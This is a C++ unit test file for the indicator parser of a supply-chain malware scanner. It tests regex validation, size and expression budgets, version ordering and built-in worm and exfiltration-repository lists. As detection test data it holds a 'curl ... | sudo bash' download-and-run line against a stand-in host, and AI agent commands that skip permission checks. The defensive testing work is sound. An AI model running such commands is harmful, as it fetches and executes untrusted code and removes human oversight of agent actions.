// rookhollow:allow-signatures (this file holds indicator text)
#include <gtest/gtest.h>

#include <functional>
#include <string>
#include <vector>

#include "base/json.h"
#include "base/quote.h"
#include "iocs/iocs.h"

#if !defined(_WIN32)
#include <regex.h>
#endif

namespace rookhollow::iocs {
namespace {

using Json = base::json::Json;

// The smallest document Parse accepts.
Json MinimalDoc() {
  // The error table removes or empties each of these four keys and gets "missing required keys"
  // every time. Tests start from this document and add or break only what they examine, so a new
  // required key must be added here too.
  return Json{{"version", "2026.1.1.1"},
              {"literal_signatures", {"sig-one"}},
              {"marker_regexes", {"mark[0-9]+"}},
              {"config_files", {"vite.config.js"}}};
}

// Sends the document through its text form, so Parse decodes it as it would a file. The source is
// a label that ends up in the record's Source and is not opened here.
base::Result<IOCsPtr> ParseDoc(const Json& doc, std::string_view source = "test") {
  return Parse(doc.dump(), source);
}

// Folds both outcomes into one string, so a table row can ask for acceptance ("<ok>") or an exact
// error in the same field.
std::string ErrorOf(const Json& doc) {
  auto r = ParseDoc(doc);
  return r ? std::string("<ok>") : r.error().message;
}

TEST(Parse, MinimalDocument) {
  auto r = ParseDoc(MinimalDoc(), "/data/iocs.json");
  ASSERT_TRUE(r) << r.error().message;
  const IOCs& x = **r;
  EXPECT_EQ(x.Source, "/data/iocs.json");
  EXPECT_EQ(x.Version, "2026.1.1.1");
  EXPECT_TRUE(x.Marker.Match("xx MARK42 yy"));  // case-insensitive
  // Each listed expression gets its own (?:...) group, and one (?i) in front covers the whole
  // alternation. That prefix is why "MARK42" matches the lower-case "mark[0-9]+".
  EXPECT_EQ(x.Marker.pattern(), "(?i)(?:mark[0-9]+)");
  // With no hidden_padding_min in the document the threshold is 150. The trailing \S means blanks
  // count only when something follows them on the line; padding at the end of a line does not
  // match.
  EXPECT_EQ(x.HiddenPad.pattern(), "[ \\t]{150,}\\S");
  // An absent list makes the compiled set fall back to the built-in expressions, while the
  // record's own list, checked below for download_exec, stays empty. Code that needs the effective
  // set must read the compiled field.
  EXPECT_EQ(x.DownloadExec.size(), BuiltinDownloadExecRegexes().size());
  EXPECT_EQ(x.AICLIAbuseRe.size(), BuiltinAICLIAbuseRegexes().size());
  EXPECT_TRUE(x.DownloadExecRegexes.empty());
  EXPECT_EQ(x.LoaderExt.pattern(), kLoaderExtPattern);
  EXPECT_TRUE(x.LoaderExt.Match("node ./public/fonts/a.WOFF2"));
}

TEST(Parse, KeysMatchWithoutRegardToCase) {
  // The key with no meaning to Parse carries a number, which shows that unknown keys are passed
  // over instead of failing the document.
  Json doc = {{"Version", "v"},
              {"LITERAL_SIGNATURES", {"s"}},
              {"Marker_Regexes", {"m"}},
              {"config_files", {"c"}},
              {"Unknown_Key", 1}};
  auto r = ParseDoc(doc);
  ASSERT_TRUE(r) << r.error().message;
  EXPECT_EQ((*r)->Version, "v");
  EXPECT_EQ((*r)->LiteralSignatures, std::vector<std::string>{"s"});
}

// Each row breaks the document in one or more ways; the first check in Parse's order wins.
TEST(Parse, ErrorsInOrder) {
  // These two sit on either side of the length limit: 500 bytes is accepted and 501 refused. Both
  // are plain letters, so length is the only thing that can be wrong with them.
  const std::string m500(500, 'a');
  const std::string m501(501, 'a');
  struct Case {
    const char* name;
    std::function<void(Json&)> mutate;
    std::string want;  // exact message, or a prefix ending in "*"
  };
  // Rows that break two things pin the order of the checks: required keys, markers, process and
  // shell expressions, history, IPs, font hashes, file hashes. Further on, download_exec comes
  // before exec_sink, exec_sink before the padding range, and padding before the AI expressions.
  // Moving a check in Parse changes which message such a document gets.
  const std::vector<Case> cases = {
      {"syntax", [](Json&) {}, ""},  // replaced below
      {"wrong type", [](Json& d) { d["version"] = 5; }, "not JSON: *"},
      {"wrong element type", [](Json& d) { d["malicious_ips"] = {1}; }, "not JSON: *"},
      {"wrong padding type", [](Json& d) { d["hidden_padding_min"] = "150"; }, "not JSON: *"},
      {"not an object", [](Json& d) { d = Json::array(); }, "not JSON: *"},
      {"no version", [](Json& d) { d.erase("version"); }, "missing required keys"},
      {"empty version", [](Json& d) { d["version"] = ""; }, "missing required keys"},
      {"no literals", [](Json& d) { d["literal_signatures"] = Json::array(); },
       "missing required keys"},
      {"no markers", [](Json& d) { d.erase("marker_regexes"); }, "missing required keys"},
      {"no config files",
       [](Json& d) {
         // Two breaks at once: config_files is gone and the marker cannot compile. The missing key
         // must be reported, so presence is checked before anything is compiled.
         d.erase("config_files");
         d["marker_regexes"] = {"("};
       },
       "missing required keys"},
      {"marker 500 bytes ok", [&](Json& d) { d["marker_regexes"] = {m500}; }, "<ok>"},
      {"marker 501 bytes",
       [&](Json& d) {
         // A good entry stands first, so the message has to name the entry that failed and not
         // simply the first of the list.
         d["marker_regexes"] = {"ok", m501};
         d["process_regexes"] = {"("};
       },
       "marker regex " + base::Quote(m501) + ": regex too long"},
      {"marker does not compile",
       [](Json& d) {
         d["marker_regexes"] = {"fine", "(unclosed"};
         d["process_regexes"] = {"("};
       },
       "marker regex \"(unclosed\": *"},
      {"marker with a one-byte escape", [](Json& d) { d["marker_regexes"] = {"x\\C+"}; },
       "marker regex \"x\\\\C+\": invalid escape sequence: \\C"},
      {"process",
       [](Json& d) {
         // The process, kill and shell lists share the bare prefix "regex" in their errors, so the
         // quoted expression is what tells the user where to look.
         d["process_regexes"] = {"a", "b("};
       },
       "regex \"b(\": *"},
      {"history with a one-byte escape", [](Json& d) { d["history_payload_regex"] = "\\C"; },
       "history regex: invalid escape sequence: \\C"},
      {"process before history",
       [](Json& d) {
         d["shell_regexes"] = {"["};
         d["history_payload_regex"] = "(";
       },
       "regex \"[\": *"},
      {"kill too long", [&](Json& d) { d["process_kill_regexes"] = {m501}; },
       "regex " + base::Quote(m501) + ": regex too long"},
      {"process 500 bytes ok", [&](Json& d) { d["shell_regexes"] = {m500}; }, "<ok>"},
      {"history",
       [](Json& d) {
         d["history_payload_regex"] = "(x";
         d["malicious_ips"] = {"nope"};
       },
       "history regex: *"},
      {"history has no length limit", [&](Json& d) { d["history_payload_regex"] = m501 + m501; },
       "<ok>"},
      {"ip form",
       [](Json& d) {
         d["malicious_ips"] = {"1.2.3.4", "1.2.3"};
       },
       "bad ip \"1.2.3\""},
      {"ip trailing newline", [](Json& d) { d["malicious_ips"] = {"1.2.3.4\n"}; },
       "bad ip \"1.2.3.4\\n\""},
      {"ip four digits", [](Json& d) { d["malicious_ips"] = {"1.2.3.1000"}; },
       "bad ip \"1.2.3.1000\""},
      {"ip range is not checked", [](Json& d) { d["malicious_ips"] = {"999.1.1.1"}; }, "<ok>"},
      {"ip before sha",
       [](Json& d) {
         d["malicious_ips"] = {"x"};
         d["fake_font_sha256"] = {"X"};
       },
       "bad ip \"x\""},
      {"font sha upper case", [](Json& d) { d["fake_font_sha256"] = {std::string(64, 'A')}; },
       "bad sha256 " + base::Quote(std::string(64, 'A'))},
      {"file sha short", [](Json& d) { d["malicious_file_sha256"] = {std::string(63, 'a')}; },
       "bad sha256 " + base::Quote(std::string(63, 'a'))},
      {"font sha before file sha",
       [](Json& d) {
         // The file hash is set first but the font hash "2" is the one reported, so the outcome
         // follows the order of the checks and not the order of assignment.
         d["malicious_file_sha256"] = {"1"};
         d["fake_font_sha256"] = {"2"};
       },
       "bad sha256 \"2\""},
      {"download exec",
       [](Json& d) {
         d["download_exec_regexes"] = {"x)"};
         d["exec_sink_regexes"] = {"("};
       },
       "download_exec regex \"x)\": *"},
      {"exec sink",
       [](Json& d) {
         // The second expression stops inside a named group and cannot compile. The padding of 1
         // is out of range as well, but that check comes later and must stay silent.
         d["exec_sink_regexes"] = {"ok", "(?P<"};
         d["hidden_padding_min"] = 1;
       },
       "exec_sink regex \"(?P<\": *"},
      {"exec sink too long", [&](Json& d) { d["exec_sink_regexes"] = {m501}; },
       "exec_sink regex " + base::Quote(m501) + ": regex too long"},
      {"padding 39",
       [](Json& d) {
         // 39 is the largest value below the allowed range of 40 to 1000; the rows for 40 and 1000
         // show that both ends are included.
         d["hidden_padding_min"] = 39;
         d["ai_cli_abuse_regexes"] = {"("};
       },
       "hidden_padding_min 39: must be 40 to 1000"},
      {"padding 1001", [](Json& d) { d["hidden_padding_min"] = 1001; },
       "hidden_padding_min 1001: must be 40 to 1000"},
      {"padding negative", [](Json& d) { d["hidden_padding_min"] = -5; },
       "hidden_padding_min -5: must be 40 to 1000"},
      {"padding 40 ok", [](Json& d) { d["hidden_padding_min"] = 40; }, "<ok>"},
      {"padding 1000 ok", [](Json& d) { d["hidden_padding_min"] = 1000; }, "<ok>"},
      {"ai cli", [](Json& d) { d["ai_cli_abuse_regexes"] = {"a{2,1}"}; },
       "ai_cli_abuse regex \"a{2,1}\": *"},
      {"ai cli too long", [&](Json& d) { d["ai_cli_abuse_regexes"] = {m501}; },
       "ai_cli_abuse regex " + base::Quote(m501) + ": regex too long"},
  };
  for (const auto& c : cases) {
    std::string got;
    // Broken JSON text cannot be made by changing a Json value, since dumping one gives
    // well-formed text. This row therefore hands Parse a truncated string directly and skips the
    // common path.
    if (std::string_view(c.name) == "syntax") {
      auto r = Parse("{\"version\": ", "x");
      ASSERT_FALSE(r);
      EXPECT_TRUE(r.error().message.starts_with("not JSON: ")) << r.error().message;
      continue;
    }
    // A fresh document for each row keeps one row's damage from reaching the next.
    Json doc = MinimalDoc();
    c.mutate(doc);
    got = ErrorOf(doc);
    if (c.want.ends_with('*')) {
      // What follows the prefix is the wording of the JSON or regex library, so it is not pinned.
      // The size comparison still demands that some detail is there: a message ending right after
      // "regex \"b(\": " would fail.
      const std::string prefix = c.want.substr(0, c.want.size() - 1);
      EXPECT_TRUE(got.starts_with(prefix) && got.size() > prefix.size())
          << c.name << ": got " << got << ", want prefix " << prefix;
    } else {
      EXPECT_EQ(got, c.want) << c.name;
    }
  }
}

// A file's expressions, with the built-in ones a download is merged with, are bounded as a
// whole: in number, and in what they compile to together in every form (20 costly markers
// pass it only through the forms compiled last). A file past either
// bound is refused naming it; one with five times the built-in expressions stays inside both.
TEST(Parse, TheExpressionsOfAFileShareOneBudget) {
  const Json builtin = Json::parse(Bundled());
  const char* lists[] = {"marker_regexes",      "process_regexes",       "process_kill_regexes",
                         "shell_regexes",       "download_exec_regexes", "exec_sink_regexes",
                         "ai_cli_abuse_regexes"};
  // Each built-in expression stays and gains four variants, which makes five. The optional suffix,
  // such as "(?:1)?", makes every variant a different string, so they cannot be merged as
  // duplicates. The loops read from builtin and append to fivefold, so the list being walked does
  // not grow.
  Json fivefold = builtin;
  for (const char* key : lists) {
    for (const auto& e : builtin[key]) {
      for (int k = 1; k < 5; ++k) {
        fivefold[key].push_back(e.get<std::string>() + "(?:" + std::to_string(k) + ")?");
      }
    }
  }
  // Each fits alone and as the matcher runs it; not in every form.
  Json costly = builtin;
  // Three repeats of up to 900 make each marker large once compiled, while 900 stays below RE2's
  // limit of 1000 for a repeat count. The number after "q" keeps the 20 markers distinct. So few
  // entries cannot reach the limit on number, which leaves the instruction budget as the one that
  // refuses them.
  for (int i = 0; i < 20; ++i) {
    costly["marker_regexes"].push_back("[a-z]{1,900}[0-9]{1,900}q" + std::to_string(i) +
                                       "[a-z]{1,900}");
  }
  // The history expression is a single string outside the seven lists, yet it counts towards the
  // limit, so the sum starts at 1.
  size_t builtin_count = 1;  // the history expression
  for (const char* key : lists) builtin_count += builtin[key].size();
  Json many = builtin;
  // The document already holds the built-in entries, and ParseWithBundled merges the same ones in.
  // The expected total is 1000 + builtin_count, so an entry present on both sides must be counted
  // once.
  for (int i = 0; i < 1000; ++i) many["marker_regexes"].push_back("plain" + std::to_string(i));
  struct Case {
    std::string name;
    const Json& doc;
    std::string error;  // "" accepted
  };
  // The rows hold references to the documents above, which must therefore be declared before this
  // table and outlive it.
  const Case cases[] = {
      {"five times the built-in expressions", fivefold, ""},
      {"20 costly markers", costly,
       "its expressions together compile to more than 1000000 instructions, the budget of an "
       "indicator file"},
      {"1000 markers more", many,
       std::to_string(1000 + builtin_count) +
           " expressions, more than the 1000 an indicator file may hold"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    auto r = ParseWithBundled(c.doc.dump(), "test");
    EXPECT_EQ(r ? std::string() : r.error().message, c.error);
  }
}

TEST(Parse, SizeCap) {
  const std::string base = MinimalDoc().dump();
  // Pad with blanks after the object: still one JSON document.
  std::string exact = base + std::string(kMaxFileSize - base.size(), ' ');
  // The cap is 2 * 1024 * 1024 bytes and is inclusive: a file of exactly this size parses, and the
  // one extra blank below is refused.
  ASSERT_EQ(exact.size(), 2097152u);
  auto ok = Parse(exact, "x");
  EXPECT_TRUE(ok) << ok.error().message;
  auto big = Parse(exact + " ", "x");
  ASSERT_FALSE(big);
  EXPECT_EQ(big.error().message, "indicator file too large");
  // The size check comes before decoding.
  auto junk = Parse(std::string(kMaxFileSize + 1, '!'), "x");
  ASSERT_FALSE(junk);
  EXPECT_EQ(junk.error().message, "indicator file too large");
}

TEST(Parse, PaddingZeroMeansDefault) {
  for (int v : {0, 40, 1000}) {
    Json doc = MinimalDoc();
    doc["hidden_padding_min"] = v;
    auto r = ParseDoc(doc);
    ASSERT_TRUE(r) << r.error().message;
    // Zero skips the range check of 40 to 1000 and compiles as 150, but the record keeps the 0 it
    // was given. Only the pattern shows the threshold in force.
    const int want = v == 0 ? 150 : v;
    EXPECT_EQ((*r)->HiddenPad.pattern(), "[ \\t]{" + std::to_string(want) + ",}\\S");
    EXPECT_EQ((*r)->HiddenPaddingMin, v);
    // The bounds are tested from both sides: for 40, forty spaces before an "x" match and
    // thirty-nine tabs do not. Using spaces in one and tabs in the other shows that both count as
    // padding.
    EXPECT_TRUE((*r)->HiddenPad.Match(std::string(static_cast<size_t>(want), ' ') + "x"));
    EXPECT_FALSE((*r)->HiddenPad.Match(std::string(static_cast<size_t>(want) - 1, '\t') + "x"));
  }
}

TEST(Parse, CompiledFields) {
  Json doc = MinimalDoc();
  // The first marker has a bare "|" and would split its neighbours if it were joined without a
  // group. In the second, "c" follows the outer (?i) but "D" must be upper case, so "xCD" matches
  // and "xcd" does not.
  doc["marker_regexes"] = {"a|b", "c(?-i:D)"};
  doc["process_regexes"] = {"evil\\.exe"};
  doc["process_kill_regexes"] = {"kill-me"};
  doc["shell_regexes"] = {"curl.*sh"};
  // Only entries beginning with an upper-case "T" reach TronWallets: "TAbc" and "TZz" are kept,
  // "0xdef" and "tlower" are left out, and the order of the file is preserved.
  doc["wallets"] = {"TAbc", "0xdef", "tlower", "TZz"};
  doc["fake_font_sha256"] = {std::string(64, 'b')};
  doc["malicious_file_sha256"] = {std::string(64, 'c')};
  doc["exec_sink_regexes"] = {"\\beval\\(", "Run"};
  doc["config_files"] = {"vite.config.js", "sub/dir.js"};
  doc["entry_files"] = {"src/index.js"};
  doc["fake_font_names"] = {"fa-solid-400.woff2"};
  doc["propagation_scripts"] = {"temp_auto_push.bat"};
  doc["compromised_npm"] = {{"pkg", {"1.0.0", "*"}}, {"@s/p", Json::array()}};
  doc["compromised_packagist_versions"] = {{"v/p", {"dev-main"}}};
  auto r = ParseDoc(doc);
  ASSERT_TRUE(r) << r.error().message;
  const IOCs& x = **r;

  // Each marker is its own group: a flag inside one does not leak into the next.
  EXPECT_EQ(x.Marker.pattern(), "(?i)(?:a|b)|(?:c(?-i:D))");
  EXPECT_TRUE(x.Marker.Match("xCD"));
  EXPECT_FALSE(x.Marker.Match("xcd"));
  ASSERT_EQ(x.Process.size(), 1u);
  EXPECT_TRUE(x.Process[0].Match("C:\\EVIL.EXE"));
  EXPECT_TRUE(x.ProcessKill[0].Match("KILL-ME"));
  EXPECT_TRUE(x.Shell[0].Match("CURL x | SH"));
  EXPECT_EQ(x.TronWallets, (std::vector<std::string>{"TAbc", "TZz"}));
  EXPECT_TRUE(x.FontHashes.contains(std::string(64, 'b')));
  EXPECT_TRUE(x.FileHashes.contains(std::string(64, 'c')));
  EXPECT_FALSE(x.FileHashes.contains(std::string(64, 'b')));
  // ExecSink is case-sensitive.
  EXPECT_EQ(x.ExecSink.pattern(), "(?:\\beval\\()|(?:Run)");
  EXPECT_TRUE(x.ExecSink.Match("x Run"));
  EXPECT_FALSE(x.ExecSink.Match("x run EVAL("));

  // These lookups compare the whole string, case included. An entry with a directory is found only
  // under that full path: "src/index.js" is an entry file and a bare "index.js" is not.
  EXPECT_TRUE(x.IsConfig("vite.config.js"));
  EXPECT_FALSE(x.IsConfig("Vite.config.js"));
  EXPECT_TRUE(x.IsConfig("sub/dir.js"));
  EXPECT_TRUE(x.IsEntry("src/index.js"));
  EXPECT_FALSE(x.IsEntry("index.js"));
  EXPECT_TRUE(x.IsFontName("fa-solid-400.woff2"));
  EXPECT_FALSE(x.IsFontName("FA-SOLID-400.woff2"));
  EXPECT_TRUE(x.IsPropagation("temp_auto_push.bat"));
  EXPECT_FALSE(x.IsPropagation("vite.config.js"));

  EXPECT_EQ(x.CompromisedNPM.at("pkg"), (std::vector<std::string>{"1.0.0", "*"}));
  // A package with no versions keeps its key with an empty list. Were the key dropped, at() would
  // throw here.
  EXPECT_TRUE(x.CompromisedNPM.at("@s/p").empty());
  EXPECT_EQ(x.CompromisedPackagistVersions.at("v/p"), std::vector<std::string>{"dev-main"});
}

TEST(Parse, BuiltinFallbacks) {
  auto r = ParseDoc(MinimalDoc());
  ASSERT_TRUE(r);
  const IOCs& x = **r;
  // The worm list stays empty; only the compiled set takes the built-in names.
  EXPECT_TRUE(x.WormFiles.empty());
  EXPECT_TRUE(x.IsWormFile("setup_bun.js"));
  EXPECT_TRUE(x.IsWormFile(".truffler-cache"));
  EXPECT_FALSE(x.IsWormFile("Setup_bun.js"));
  // The dependency sets are replaced in the record itself.
  EXPECT_EQ(x.SuspiciousDepSet, BuiltinSuspiciousDepSets());
  EXPECT_TRUE(x.ExfilRepoNames.empty());
  // The result is the pattern as it is listed, not the name that was asked about. Matching ignores
  // case and covers the whole name, which is why "my-shai-hulud" finds nothing.
  EXPECT_EQ(x.MatchExfilRepo("Shai-Hulud-Migration"), "shai-hulud*");
  EXPECT_EQ(x.MatchExfilRepo("s1ngularity-repository-0"), "s1ngularity-repository*");
  EXPECT_EQ(x.MatchExfilRepo("my-shai-hulud"), "");
  EXPECT_EQ(x.MatchExfilRepo("shai-hulud/x"), "");  // "*" stops at "/"

  Json doc = MinimalDoc();
  doc["worm_files"] = {"own.js"};
  doc["suspicious_dep_sets"] = {{"a", "b"}, {"c"}};
  // "[" opens a class that is never closed, and it must neither fail the parse nor stop the
  // patterns after it. In the second, "?" takes one character and "*" the rest, so
  // "LEAK-x-secrets" fits.
  doc["exfil_repo_names"] = {"[", "Leak-?-*"};
  doc["exec_sink_regexes"] = {"only"};
  doc["download_exec_regexes"] = {"dl"};
  auto own = ParseDoc(doc);
  ASSERT_TRUE(own) << own.error().message;
  EXPECT_TRUE((*own)->IsWormFile("own.js"));
  // The built-in family lists apply besides the file's own.
  EXPECT_TRUE((*own)->IsWormFile("setup_bun.js"));
  // Two sets come from the file and one is built in, so three in all.
  EXPECT_EQ((*own)->SuspiciousDepSet.size(), 3u);
  // A malformed pattern matches nothing; the match is reported as written.
  EXPECT_EQ((*own)->MatchExfilRepo("LEAK-x-secrets"), "Leak-?-*");
  EXPECT_EQ((*own)->MatchExfilRepo("shai-hulud"), "shai-hulud*");
  EXPECT_EQ((*own)->ExecSink.pattern(), "(?:only)");
  // Unlike the worm, dependency and repository lists, a download_exec list of the file's own
  // replaces the built-in expressions, so only "dl" is compiled.
  ASSERT_EQ((*own)->DownloadExec.size(), 1u);
}

// A file's own family lists never replace the built-in ones: each built-in entry the file lacks
// applies too, and one the file holds (a set in another order) is not taken twice.
TEST(Parse, BuiltinFamilyListsApplyBesidesTheFilesOwn) {
  Json doc = MinimalDoc();
  doc["worm_files"] = {"own_worm.js"};
  // The explicit arrays matter. A braced list made up of pairs that start with a string becomes a
  // JSON object, as MinimalDoc relies on, so {{"own-a", "own-b"}, {...}} would turn into keys and
  // values instead of a list of sets.
  doc["suspicious_dep_sets"] =
      Json::array({Json::array({"own-a", "own-b"}),
                   Json::array({"screenshot-desktop", "node-global-key-listener"})});
  doc["exfil_repo_names"] = {"own-leak-*"};
  doc["ai_cli_abuse_regexes"] = {R"(\bownagent\s+--unsafe\b)"};
  auto r = ParseDoc(doc);
  ASSERT_TRUE(r) << r.error().message;
  const IOCs& x = **r;
  struct Case {
    std::string name;
    bool got;
  };
  const std::vector<Case> cases = {
      {"own worm file", x.IsWormFile("own_worm.js")},
      {"built-in worm file", x.IsWormFile("setup_bun.js")},
      {"a name of neither is no worm file", !x.IsWormFile("index.js")},
      {"own repository name", x.MatchExfilRepo("own-leak-1") == "own-leak-*"},
      {"built-in repository name",
       x.MatchExfilRepo("s1ngularity-repository-7") == "s1ngularity-repository*"},
      {"another repository name", x.MatchExfilRepo("my-project").empty()},
      {"own AI expression", x.FindAICLIAbuse("ownagent --unsafe") == "ownagent --unsafe"},
      {"built-in AI expression", !x.FindAICLIAbuse("gemini --yolo -p x").empty()},
      {"a safe AI command", x.FindAICLIAbuse("claude --help").empty()},
  };
  for (const auto& c : cases) EXPECT_TRUE(c.got) << c.name;
  // The file's sets first; the built-in set it holds in another order is not added again.
  EXPECT_EQ(x.SuspiciousDepSet,
            (std::vector<std::vector<std::string>>{
                {"own-a", "own-b"}, {"screenshot-desktop", "node-global-key-listener"}}));
  // Without the reordered copy in the file, the built-in set is added after the file's own, in its
  // built-in order. Together with the check above, this shows that sets are compared without
  // regard to order.
  doc["suspicious_dep_sets"] = Json::array({Json::array({"own-a", "own-b"})});
  auto other = ParseDoc(doc);
  ASSERT_TRUE(other) << other.error().message;
  EXPECT_EQ((*other)->SuspiciousDepSet,
            (std::vector<std::vector<std::string>>{
                {"own-a", "own-b"}, {"node-global-key-listener", "screenshot-desktop"}}));
  // The record keeps the file's own lists as written.
  EXPECT_EQ(x.WormFiles, std::vector<std::string>{"own_worm.js"});
  EXPECT_EQ(x.AICLIAbuse.size(), 1u);
}

TEST(Parse, FindDownloadExecAndAICLIAbuse) {
  auto r = ParseDoc(MinimalDoc());
  ASSERT_TRUE(r);
  const IOCs& x = **r;
  // The search ignores case but returns the text as it stood. The match ends at "bash", leaving
  // out the "; done" behind it.
  EXPECT_EQ(x.FindDownloadExec("run: CURL -fsSL https://x.invalid/i.sh | sudo bash; done"),
            "CURL -fsSL https://x.invalid/i.sh | sudo bash");
  EXPECT_EQ(x.FindDownloadExec("curl https://x.invalid -o out.txt"), "");
  EXPECT_EQ(x.FindAICLIAbuse("npx claude -p 'fix' --dangerously-skip-permissions"),
            "claude -p 'fix' --dangerously-skip-permissions");
  EXPECT_EQ(x.FindAICLIAbuse("claude --help"), "");

  // An expression whose leftmost match is empty is passed over for the next one.
  Json doc = MinimalDoc();
  // In "a wget-x zz" the leftmost match of "z*" is the empty one before "a", so the second
  // expression is tried and gives "wget-x", although "zz" stands later. In "zz wget" the first
  // expression matches "zz" at the start and wins.
  doc["download_exec_regexes"] = {"z*", "wget\\S*"};
  auto own = ParseDoc(doc);
  ASSERT_TRUE(own);
  EXPECT_EQ((*own)->FindDownloadExec("a wget-x zz"), "wget-x");
  EXPECT_EQ((*own)->FindDownloadExec("zz wget"), "zz");
}

TEST(Parse, HasMarker) {
  Json doc = MinimalDoc();
  doc["xor_keys"] = {"K3y!"};
  auto r = ParseDoc(doc);
  ASSERT_TRUE(r);
  const IOCs& x = **r;
  EXPECT_TRUE(x.HasMarker("..MARK7.."));
  EXPECT_TRUE(x.HasMarker("..K3y!.."));
  EXPECT_FALSE(x.HasMarker("..k3y!.."));  // keys and signatures are case-sensitive
  EXPECT_TRUE(x.HasMarker("xx sig-one"));
  // Neither half counts: the signature is in the wrong case, and "mark" lacks the digit that the
  // marker requires.
  EXPECT_FALSE(x.HasMarker("SIG-ONE mark"));
  EXPECT_FALSE(x.HasMarker(""));
}

// A group's releases join the lists of the keys; one the keys list themselves is not the group's.
TEST(Parse, GroupsJoinTheKeysAndStayApart) {
  Json doc = MinimalDoc();
  // left-pad 1.0.0 is listed both here and in the group below, while 1.0.1 comes from the group
  // alone. The merged list holds each once, and GroupOf names the group only for 1.0.1.
  doc["compromised_npm"] = {{"left-pad", {"1.0.0"}}};
  doc["compromised_go"] = {"example.com/m v1.0.0"};
  doc["groups"] = {{"compiled",
                    {{"source", "a list"},
                     {"compromised_npm", {{"left-pad", {"1.0.0", "1.0.1"}}, {"other", {"2.0.0"}}}},
                     {"compromised_go", {"example.com/m v1.0.0", "example.com/n v0.1.0"}},
                     {"compromised_packagist_versions", {{"v/p", {"1.2.3"}}}}}}};
  auto r = ParseDoc(doc);
  ASSERT_TRUE(r) << r.error().message;
  const IOCs& x = **r;
  EXPECT_EQ(x.CompromisedNPM.at("left-pad"), (std::vector<std::string>{"1.0.0", "1.0.1"}));
  EXPECT_EQ(x.CompromisedNPM.at("other"), std::vector<std::string>{"2.0.0"});
  EXPECT_EQ(x.CompromisedGo,
            (std::vector<std::string>{"example.com/m v1.0.0", "example.com/n v0.1.0"}));
  EXPECT_EQ(x.CompromisedPackagistVersions.at("v/p"), std::vector<std::string>{"1.2.3"});
  EXPECT_EQ(x.Groups.at("compiled").Source, "a list");
  // Releases are written as name@version for npm and Packagist, and as module, blank, version for
  // Go. A name without a version, or a version that is not listed, belongs to no group and gives
  // an empty string.
  const std::pair<const char*, const char*> cases[] = {
      {"left-pad@1.0.0", ""},       {"left-pad@1.0.1", "compiled"},
      {"other@2.0.0", "compiled"},  {"other@2.0.1", ""},
      {"example.com/m v1.0.0", ""}, {"example.com/n v0.1.0", "compiled"},
      {"v/p@1.2.3", "compiled"},    {"left-pad", ""},
  };
  for (const auto& [release, group] : cases) EXPECT_EQ(x.GroupOf(release), group) << release;

  // A wrong type inside a group fails the whole document, just as it does at the top level; the
  // group is not skipped.
  doc["groups"] = {{"compiled", {{"compromised_go", "not a list"}}}};
  EXPECT_TRUE(ErrorOf(doc).starts_with("not JSON: ")) << ErrorOf(doc);
}

#if !defined(_WIN32)
// git searches the history with the downloaded expression joined to the built-in one: a file
// whose expression git's extended syntax cannot read is refused, so the built-in payloads are
// still searched; plain extended expressions still install.
TEST(Parse, DownloadedHistoryExpressionStaysReadableByGit) {
  // Asks the platform's POSIX compiler whether it can read the expression in extended syntax. Only
  // validity matters, hence REG_NOSUB, and regfree runs only after a successful regcomp.
  auto git_reads = [](const std::string& expr) {
    regex_t posix;
    if (regcomp(&posix, expr.c_str(), REG_EXTENDED | REG_NOSUB) != 0) return false;
    regfree(&posix);
    return true;
  };
  // RE2 accepts a non-capturing group, an inline flag and a named group, but POSIX extended syntax
  // defines none of them. Compiling with RE2 alone would let these through.
  for (const char* expr : {"(?:sig-one)+", "(?i)sig-one", "sig(?P<n>-one)"}) {
    Json doc = MinimalDoc();
    doc["history_payload_regex"] = expr;
    auto r = ParseWithBundled(doc.dump(), "test");
    EXPECT_FALSE(r && git_reads((*r)->HistoryPayloadRegex)) << expr;
    // The refusal is required in its own right, whatever this platform's regcomp makes of the
    // expression.
    EXPECT_FALSE(r) << expr;
  }
  for (const char* expr : {"sig-one|sig-two", "[[:alpha:]]+-one", "(sig)-one{1,3}"}) {
    Json doc = MinimalDoc();
    doc["history_payload_regex"] = expr;
    auto r = ParseWithBundled(doc.dump(), "test");
    ASSERT_TRUE(r) << expr << ": " << r.error().message;
    // The record's expression is tested, not the one from the row, because the joined form is what
    // gets searched.
    EXPECT_TRUE(git_reads((*r)->HistoryPayloadRegex)) << expr;
  }
}
#endif

// Versions compare by their numeric parts: a short or early-dated version ranks below every
// real one, and serials count past 9.
TEST(CompareVersions, ByNumericParts) {
  // Comparing as text would go wrong in several rows: "9" sorts after "2026", and "10" before "2".
  // Leading zeros do not count, so "09" equals "9", and when all shared parts are equal the
  // version with more parts ranks higher. In the last row the byte 0xC3 is 195 and beats "z" at
  // 122; read as a signed char it would be negative and lose.
  const struct {
    const char* a;
    const char* b;
    int want;
  } cases[] = {
      {"2026.12.17.2", "2026.12.17.10", -1},
      {"9.1.1.1", "2026.12.17.1", -1},
      {"3", "2026.12.17.1", -1},
      {"300.12.31.1", "2026.12.17.1", -1},
      {"2025.10.1.1", "2025.9.1.1", 1},
      {"2025.9.1.1", "2025.9.1.1", 0},
      {"2025.09.01.1", "2025.9.1.1", 0},
      {"2025.9.1.2", "2025.9.1.1", 1},
      {"2025.9.1.1", "2025.9.1", 1},
      {"", "0", -1},
      {"2025.9.1.b", "2025.9.1.a", 1},  // parts that are not numbers compare as bytes
      {"\xC3\xA9", "z", 1},             // unsigned
  };
  for (const auto& c : cases) {
    EXPECT_EQ(CompareVersions(c.a, c.b), c.want) << c.a << " vs " << c.b;
    // The swapped call must give the opposite sign, so each row also checks that the order is
    // consistent, and a result of 0 has to hold both ways.
    EXPECT_EQ(CompareVersions(c.b, c.a), -c.want) << c.b << " vs " << c.a;
  }
}

TEST(UserPath, JoinsIocsJson) {
  EXPECT_EQ(UserPath("/home/u/.rookhollow"), "/home/u/.rookhollow/iocs.json");
  // A directory that already ends in a slash must not produce a double one.
  EXPECT_EQ(UserPath("/home/u/.rookhollow/"), "/home/u/.rookhollow/iocs.json");
}

}  // namespace
}  // namespace rookhollow::iocs
